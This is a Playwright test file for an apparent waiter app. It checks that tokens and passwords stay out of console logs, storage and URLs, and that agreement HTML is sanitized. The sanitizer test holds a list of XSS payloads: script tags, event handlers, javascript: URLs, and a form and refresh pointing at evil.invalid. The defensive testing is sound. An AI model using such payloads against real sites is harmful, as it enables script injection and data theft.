import type { Page } from '@playwright/test';
import { test, expect } from './support/fixtures';
import { DEMO } from './support/standin';
import { webStorageDump } from './support/storage';
import { CONSENT_TEXTS } from '../src/pages/login/consentTexts';
import {
  card,
  cartCount,
  chooseCategory,
  dishRow,
  fillLogin,
  ja,
  openFreeTable,
  visiblePage,
  watchPage,
} from './support/road';

// Where the login's secrets may travel: request headers, the push socket's
// address, and the encrypted store. Nowhere else.

/** Everything the page keeps in IndexedDB, as text (keys that cannot be turned into text show as {}). */
async function indexedDbDump(page: Page): Promise<string> {
  // Runs inside the page, where the origin's IndexedDB can be reached, and hands back one string.
  return page.evaluate(async () => {
    const parts: string[] = [];
    for (const info of await indexedDB.databases()) {
      if (!info.name) continue;
      // Opening without a version takes the database as it stands, so no upgrade runs. IndexedDB
      // reports through events, hence the promise wrapper.
      const db: IDBDatabase = await new Promise((resolve, reject) => {
        const r = indexedDB.open(info.name!);
        r.onsuccess = () => resolve(r.result);
        r.onerror = () => reject(r.error);
      });
      for (const store of Array.from(db.objectStoreNames)) {
        const all: unknown[] = await new Promise((resolve, reject) => {
          const r = db.transaction(store, 'readonly').objectStore(store).getAll();
          r.onsuccess = () => resolve(r.result as unknown[]);
          r.onerror = () => reject(r.error);
        });
        parts.push(`${info.name}/${store}: ${JSON.stringify(all)}`);
      }
      // A connection left open would block a later upgrade or deletion of the database.
      db.close();
    }
    return parts.join('\n');
  });
}

test("no token or password in a console line, in stored data in the clear, or in any address but the socket's", async ({
  page,
  app,
}) => {
  const watch = watchPage(page);
  const urls: string[] = [];
  const sockets: string[] = [];
  // The password is known up front and tokens join as replies bring them. The set drops repeats,
  // so its size counts different values.
  const secrets = new Set<string>([DEMO.password]);
  page.on('request', (r) => urls.push(r.url()));
  // Socket addresses get a list of their own, because the push socket may carry the token and the
  // address check below covers `urls` alone.
  page.on('websocket', (ws) => sockets.push(ws.url()));
  page.on('response', async (r) => {
    if (!/\/api\/(user\/login|common\/refreshToken)$/.test(new URL(r.url()).pathname)) return;
    // A reply that is not JSON becomes null, and the optional chaining below then adds nothing.
    const body = (await r.json().catch(() => null)) as {
      data?: { token?: string; userInfo?: { token?: string; refresh_token?: string } };
    } | null;
    // A token may sit directly in `data` or inside `userInfo`, so both places are read. Missing
    // and empty values are skipped: `includes('')` is true for any text.
    for (const v of [body?.data?.token, body?.data?.userInfo?.token, body?.data?.userInfo?.refresh_token])
      if (v) secrets.add(v);
  });

  await page.goto(app.baseURL);
  // localStorage belongs to an origin, so the app has to be opened before the flag can be written,
  // then reloaded to start with it in place.
  await page.evaluate(() => localStorage.setItem('waiter.isAgreement', 'b:true'));
  await page.reload();
  await fillLogin(page, 'hana');
  await expect(visiblePage(page)).toHaveAttribute('data-route', '/app');
  await expect(card(page, 'A1')).toBeVisible();
  // A day-old login refreshes its token on the next start: that token must not leak either.
  await page.evaluate(() => localStorage.setItem('waiter.lastTokenRefreshDate', 's:2000-01-01'));
  await page.reload();
  await expect(card(page, 'A1')).toBeVisible();
  // Polled because the table list can be showing before the refresh request has reached the log.
  await expect.poll(async () => (await app.standIn.log({ key: 'refreshToken' })).length).toBe(1);

  await openFreeTable(page, 'A1', 2);
  await chooseCategory(page, ja.recommend);
  await dishRow(page, 'うどん').click();
  await expect(cartCount(page)).toHaveText('1');
  await visiblePage(page).getByTestId('submit-order').click();
  await expect(visiblePage(page)).toHaveAttribute('data-route', '/app');

  // The login ends on the server: the app's expiry path logs and clears too.
  await app.standIn.revokeSessions({ username: 'hana' });
  await page.getByTestId('tab-button-table').click();
  // Waiting for the login page puts the output of the expiry path into the collected lines before
  // they are checked.
  await expect(visiblePage(page)).toHaveAttribute('data-route', '/login', { timeout: 8_000 });

  // Guards the loop below against passing with little to check: the password plus at least three
  // different tokens must have been gathered.
  expect(secrets.size).toBeGreaterThanOrEqual(4);
  expect(sockets.length).toBeGreaterThan(0);
  // One text for all stores, read after the return to the login page. The line breaks keep the end
  // of one dump and the start of the next from forming a false match.
  const stored = `${await webStorageDump(page)}\n${await page.evaluate(() => document.cookie)}\n${await indexedDbDump(page)}`;
  for (const secret of secrets) {
    const hint = `${secret.slice(0, 3)}…`;
    expect(
      watch.console.filter((l) => l.includes(secret)),
      `console lines with ${hint}`,
    ).toEqual([]);
    // Comparing a boolean keeps the whole storage dump out of the failure message.
    expect(stored.includes(secret), `stored data with ${hint}`).toBe(false);
    // A secret holding `/` or `+` would appear in a query as `%2F` or `%2B`, so the encoded form
    // is searched as well.
    expect(
      urls.filter((u) => u.includes(secret) || u.includes(encodeURIComponent(secret))),
      `addresses with ${hint}`,
    ).toEqual([]);
  }
  // The push socket's address is the one place the token travels in a URL.
  for (const url of sockets) expect(new URL(url).searchParams.get('ba_user_token')).toMatch(/\S/);
  expect(watch.errors).toEqual([]);
});

test.describe('agreement documents', () => {
  // The consent link is looked up by its English text, so the browser asks for English.
  test.use({ locale: 'en-US' });

  // Each script or handler in the document writes its own name to `window.__ran`, so a failure
  // shows which one ran: `toggle`, for example, points to the details element.
  test('a hostile privacy policy shows as text and runs, loads and navigates nothing', async ({ page, app }) => {
    const hostile = [
      '<h2>Privacy</h2><p>We keep little.</p>',
      '<script>window.__ran = "script"</script>',
      '<img src="x" onerror="window.__ran = \'img\'">',
      '<svg><script>window.__ran = "svg"</script><animate onbegin="window.__ran = \'animate\'" attributeName="x" dur="1s"></animate></svg>',
      '<svg onload="window.__ran = \'svg-onload\'"></svg>',
      '<iframe srcdoc="<script>parent.__ran = \'srcdoc\'</script>"></iframe>',
      '<object data="javascript:window.__ran = \'object\'"></object><embed src="javascript:window.__ran = \'embed\'">',
      '<meta http-equiv="refresh" content="0;url=http://evil.invalid/">',
      '<link rel="stylesheet" href="http://evil.invalid/x.css"><style>@import url(http://evil.invalid/y.css);</style>',
      '<form action="http://evil.invalid/steal"><input name="p" autofocus onfocus="window.__ran = \'focus\'"><button>Send</button></form>',
      '<details open ontoggle="window.__ran = \'toggle\'"><summary>More</summary>Details</details>',
      '<a href="javascript:window.__ran = \'link\'">privacy link</a>',
      '<a href="http://evil.invalid/away" target="_top">away link</a>',
      '<div style="background:url(javascript:window.__ran=\'css\')" onclick="window.__ran = \'click\'">click me</div>',
    ].join('');
    await app.standIn.agreement('privacy_policy', { html: hostile });
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      // Once a dialog listener is attached, Playwright no longer dismisses dialogs itself, and an
      // open one would stall the page.
      void d.dismiss();
    });
    const outside: string[] = [];
    page.on('request', (r) => {
      if (new URL(r.url()).hostname.endsWith('evil.invalid')) outside.push(r.url());
    });
    // Aborted requests still raise the request event, so attempts are recorded although none
    // leaves the machine.
    await page.route('http://evil.invalid/**', (r) => r.abort());

    await page.goto(app.baseURL);
    await page.getByRole('link', { name: CONSENT_TEXTS.en.link2.text }).click();
    await expect(visiblePage(page)).toHaveAttribute('data-route', '/agreement');
    const body = visiblePage(page).getByTestId('agreement-body');
    await expect(body).toContainText('We keep little.');
    // This text comes from near the end of the document. Seeing it proves the content was
    // rendered, so the absence checks below do not pass on a blank page.
    await expect(body).toContainText('Details');

    // The three texts must survive as clickable content while their script address, outside
    // address and click handler do nothing.
    for (const text of ['privacy link', 'away link', 'click me']) await body.getByText(text).click();
    // Something that should not happen gives no event to wait for, so handlers and the zero-second
    // refresh get a short time to act.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull();
    expect(await body.locator('script, iframe, object, embed, form, input, button, meta, link, style').count()).toBe(0);
    // Also counts attributes that did nothing during this run. Links are expected to lose their
    // `href` too.
    expect(await body.locator('[onerror], [onload], [onclick], [ontoggle], [onbegin], [onfocus], [href]').count()).toBe(
      0,
    );
    // The list includes the main frame, so a length of one means no embedded frame exists.
    expect(page.frames()).toHaveLength(1);
    expect(new URL(page.url()).origin).toBe(new URL(app.baseURL).origin);
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);
  });

  test('an agreement with remote images, backgrounds, posters and srcset fetches nothing from another host', async ({
    page,
    app,
  }) => {
    // The differing file names let a recorded address point back to its element: `poster.jpg` to
    // the video, `css.png` to the inline style.
    const remote = [
      '<h2>Terms</h2><p>Pictures below.</p>',
      '<img src="http://img.invalid/a.png" alt="a">',
      '<img srcset="http://img.invalid/b.png 1x, http://img.invalid/b2.png 2x" alt="b">',
      '<picture><source srcset="http://img.invalid/c.webp"><img src="http://img.invalid/c.png" alt="c"></picture>',
      '<video poster="http://img.invalid/poster.jpg" src="http://img.invalid/v.mp4" preload="auto"></video>',
      '<audio src="http://img.invalid/a.mp3" preload="auto"></audio>',
      '<table background="http://img.invalid/bg.png"><tr><td>cell</td></tr></table>',
      '<div style="background-image: url(http://img.invalid/css.png); height: 20px">styled</div>',
      '<svg width="10" height="10"><image href="http://img.invalid/svg.png" width="10" height="10"></image></svg>',
      '<img src="//img.invalid/relative-scheme.png" alt="d">',
    ].join('');
    await app.standIn.agreement('privacy_policy', { html: remote });
    const outside: string[] = [];
    const appHost = new URL(app.baseURL).host;
    page.on('request', (r) => {
      const url = new URL(r.url());
      // `host` includes the port, so another local server would count as outside. Addresses such
      // as `data:` and `blob:` are left out, as they reach no host.
      if (url.protocol.startsWith('http') && url.host !== appHost) outside.push(r.url());
    });
    await page.route('http://img.invalid/**', (r) => r.abort());

    await page.goto(app.baseURL);
    await page.getByRole('link', { name: CONSENT_TEXTS.en.link2.text }).click();
    const body = visiblePage(page).getByTestId('agreement-body');
    await expect(body).toContainText('Pictures below.');
    await expect(body).toContainText('styled');
    await page.waitForTimeout(500);
    expect(outside).toEqual([]);
    // Inline styles are not in this selector; the recorded requests cover the CSS background.
    expect(await body.locator('[src], [srcset], [poster], [background]').count()).toBe(0);
  });
});
